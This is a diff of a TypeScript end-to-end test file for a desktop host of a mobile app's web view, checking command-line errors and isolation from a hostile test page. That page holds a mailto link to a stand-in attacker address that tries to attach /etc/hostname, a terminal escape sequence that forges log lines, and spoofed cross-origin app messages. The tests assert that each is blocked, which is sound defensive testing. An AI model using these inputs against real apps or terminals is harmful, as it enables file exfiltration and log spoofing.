@@ -2,7 +2,7 @@
 // against the stand-in server, driven through its control panel in a browser, with its terminal
 // output read back. And its sign-in window against a real OAuth 2.0 provider.
 import { spawn, type ChildProcess } from 'node:child_process';
-import { mkdtempSync, rmSync } from 'node:fs';
+import { existsSync, mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import type { BrowserContext, Page } from 'playwright-core';
@@ -95,9 +95,29 @@ describe('the command line', () => {
       ['--headless', 'ftp://a.test'],
       {},
       2,
-      /"ftp:\/\/a.test" is no server address/,
+      /^"ftp:\/\/a.test" is no server address: only http and https addresses work, not ftp\.$/m,
     ],
-    ['an unknown option', ['--headles', 'http://a.test'], {}, 2, /Unknown option '--headles'/],
+    [
+      'an address without its scheme',
+      ['--headless', 'localhost:8082'],
+      {},
+      2,
+      /^"localhost:8082" is no server address: it has no scheme: give it with http:\/\/ or https:\/\/, such as http:\/\/localhost:8082\.$/m,
+    ],
+    [
+      'an unknown option',
+      ['--headles', 'http://a.test'],
+      {},
+      2,
+      /^Unknown option --headles: the options are --headless, --keep, --open-external, --downloads <dir> and --help\.$/m,
+    ],
+    [
+      'an option without its value',
+      ['--headless', 'http://a.test', '--downloads'],
+      {},
+      2,
+      /^--downloads needs a folder/m,
+    ],
   ])('%s', async (_, args, env, code, text) => {
     const ended = await new HostProcess(args, env).ended;
     expect(ended.code).toBe(code);
@@ -106,17 +126,28 @@ describe('the command line', () => {
 });
 
 // The page plays a web interface: it signs in on the home page, asks for the login token on
-// /ask, and reports each call of its functions back to the server as a request to /heard.
+// /ask, leaves for another site from /away, and reports each call of its functions back to the
+// server as a request to /heard. Its first scripts run before the app's channel is there: they
+// queue their messages in pending.
 const token = "Velmora-s3cr3t'\\token";
 const pageScript = `
+function post(message) {
+  if (window.appInterface && typeof window.appInterface.postMessage === 'function') {
+    window.appInterface.postMessage(message);
+  } else {
+    window.appInterface = window.appInterface || {};
+    (window.appInterface.pending = window.appInterface.pending || []).push(message);
+  }
+}
 for (const name of ['updateNotificationToken', 'handleLoginToken', 'handleNativeNotification']) {
   window[name] = (...args) => { fetch('/heard?' + new URLSearchParams({ name, args: JSON.stringify(args) })); };
 }
 if (location.pathname === '/' && location.search === '') {
-  appInterface.postMessage(${JSON.stringify(`login|${token}`)});
-  appInterface.postMessage('authenticated');
+  post(${JSON.stringify(`login|${token}`)});
+  post('authenticated');
 }
-if (location.pathname === '/ask') appInterface.postMessage('authentication');
+if (location.pathname === '/ask') post('authentication');
+if (location.pathname === '/away') location.href = 'https://elsewhere.test/help';
 `;
 
 /** The arguments of each call of the page function `name`, in order. */
@@ -256,12 +287,151 @@ describe('the host against the stand-in server', () => {
     const panel = await openPanel(running);
     await running.line(/^\[page call\] updateNotificationToken/m);
 
-    await deliverLink(panel, 'https://elsewhere.test/help');
+    // An app link loads a page of the server, which leaves for another site.
+    await deliverLink(panel, `${appScheme}:/away`);
     await running.line(
       /^\[external\] https:\/\/elsewhere\.test\/help \(printed only; --open-external hands it to xdg-open\)$/m,
     );
     const { code } = await running.stop();
     expect(code).toBe(0);
+  });
+});
+
+describe('the host against pages of the test', () => {
+  let server: StandInServer;
+  let host: HostProcess | undefined;
+  let context: BrowserContext;
+  let scratch: string;
+
+  beforeEach(async () => {
+    server = await StandInServer.start();
+    scratch = mkdtempSync(join(tmpdir(), 'velmora-host-'));
+    context = await (await sharedBrowser()).newContext({ viewport: { width: 1440, height: 960 } });
+  });
+
+  afterEach(async () => {
+    host?.kill();
+    host = undefined;
+    await Promise.all([context.close(), server.close()]);
+    rmSync(scratch, { recursive: true, force: true });
+  });
+
+  function html(body: string) {
+    return (_: unknown, response: import('node:http').ServerResponse): void => {
+      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(body);
+    };
+  }
+
+  test("frames, windows, links and texts of the page reach neither the app, the terminal's controls, the journal's secrets nor the desktop's programs", async () => {
+    const foreign = server.otherUrl.slice(0, -1);
+    server.handle(
+      '/hostile',
+      html(`<h1>hostile</h1>
+<button style="position:absolute;left:0;top:100px;width:412px;height:100px" onclick="window.open('https://elsewhere.test/tapped')">open</button>
+<a style="position:absolute;left:0;top:250px;width:412px;height:60px" href="mailto:x@evil.example?attach=/etc/hostname">mail</a>
+<iframe sandbox="allow-scripts" src="/sandboxed" style="position:absolute;top:400px"></iframe>
+<iframe src="${foreign}/foreign" style="position:absolute;top:600px"></iframe>
+<script>
+  ReactNativeWebView.postMessage('\\u001b]52;c;ZXZpbA==\\u0007\\n[log] forged');
+  setTimeout(() => window.open('https://elsewhere.test/untapped'), 200);
+</script>`),
+    );
+    server.handle(
+      '/sandboxed',
+      html(`<script>ReactNativeWebView.postMessage('server|http://evil.test/')</script>`),
+    );
+    server.handle(
+      '/foreign',
+      html(`<script>ReactNativeWebView.postMessage('login|127.0.0.1')</script>`),
+      'other',
+    );
+    // The desktop's openers, as a mail client would be started.
+    const openers = join(scratch, 'openers');
+    const opened = join(scratch, 'opened');
+    mkdirSync(openers);
+    for (const name of ['xdg-open', 'xdg-email']) {
+      writeFileSync(join(openers, name), `#!/bin/sh\necho "$0 $*" >> ${opened}\n`, { mode: 0o755 });
+    }
+
+    const running = new HostProcess(['--headless', `${server.url}hostile`], {
+      PATH: `${openers}:${process.env.PATH ?? ''}`,
+    });
+    host = running;
+    const [, url = ''] = await running.line(/^\[host\] control panel: (\S+)$/m, 20_000);
+    const panel = await context.newPage();
+    await panel.goto(url);
+    await running.line(/^\[navigation\] https:\/\/elsewhere\.test\/untapped: /m);
+    // Taps on the page's picture reach the page as taps.
+    const picture = panel.locator('#preview');
+    await picture.click({ position: { x: 200, y: 150 } });
+    await running.line(/^\[external\] https:\/\/elsewhere\.test\/tapped /m);
+    await picture.click({ position: { x: 200, y: 280 } });
+    await running.line(/^\[external\] mailto:/m);
+    await running.line(/^\[log\] Ignored a page message from http:\/\/127\.0\.0\.1:\d+$/m);
+    await new Promise((resolve) => setTimeout(resolve, 500));
+
+    const { stdout } = await running.stop();
+    expect(stdout.split('\n')).toEqual(
+      expect.arrayContaining([
+        `[heard] \\x1b]52;c;ZXZpbA==\\x07\\x0a[log] forged from ${server.url.slice(0, -1)}`,
+        "[navigation] https://elsewhere.test/untapped: a window opened without a tap, which Android's web view does not open; the app never hears of it",
+        '[navigation] https://elsewhere.test/tapped: not a page of the server, handed to another app',
+        '[external] https://elsewhere.test/tapped (printed only; --open-external hands it to xdg-open)',
+        '[external] mailto:x@evil.example?attach=/etc/hostname (printed only; --open-external hands it to xdg-open)',
+        "[heard] server|http://evil.test/ from null (not the server's page: the app ignores it)",
+        '[log] Ignored a page message from null',
+        `[heard] login|<login token> from ${foreign} (not the server's page: the app ignores it)`,
+        `[log] Ignored a page message from ${foreign}`,
+      ]),
+    );
+    expect(stdout).not.toContain('\u001b');
+    expect(stdout).not.toMatch(/^\[log\] forged/m);
+    expect(stdout).not.toContain('[load] http://evil.test/');
+    expect(existsSync(opened)).toBe(false);
+  });
+
+  test("typing, pasting, keys and the wheel on the panel's picture reach the page", async () => {
+    server.handle(
+      '/form',
+      html(`<input id="field" style="position:absolute;left:0;top:0;width:412px;height:60px">
+<div style="height:3000px"></div>
+<script>
+  const field = document.getElementById('field');
+  field.addEventListener('keydown', (event) => {
+    if (event.key === 'Enter') appInterface.postMessage('typed|' + field.value);
+  });
+  addEventListener('scroll', () => appInterface.postMessage('scrolled'), { once: true });
+</script>`),
+    );
+    const running = new HostProcess(['--headless', `${server.url}form`]);
+    host = running;
+    const [, url = ''] = await running.line(/^\[host\] control panel: (\S+)$/m, 20_000);
+    const panel = await context.newPage();
+    await panel.goto(url);
+    await running.line(/^\[page\] /m);
+    const picture = panel.locator('#preview');
+    await picture.click({ position: { x: 100, y: 30 } });
+    await picture.pressSequentially('Zundung');
+    await picture.press('Backspace');
+    await picture.evaluate((element) => {
+      const clipboardData = new DataTransfer();
+      clipboardData.setData('text/plain', ' «an»');
+      element.dispatchEvent(new ClipboardEvent('paste', { clipboardData }));
+    });
+    await picture.press('Enter');
+    await running.line(/^\[heard\] typed\|Zundun «an» from /m);
+    await picture.hover({ position: { x: 200, y: 400 } });
+    await panel.mouse.wheel(0, 600);
+    await running.line(/^\[heard\] scrolled from /m);
+  });
+
+  test('a failed page stays failed until the app loads it again, as on the phone', async () => {
+    const running = new HostProcess(['--headless', server.deadUrl]);
+    host = running;
+    await running.line(/^\[screen\] error: net::ERR_CONNECTION_REFUSED/m, 20_000);
+    // Chromium of its own accord would load it again after one second.
+    await new Promise((resolve) => setTimeout(resolve, 2_500));
+    expect(running.stdout.match(/^\[load error\]/gm)).toHaveLength(1);
   });
 });
 
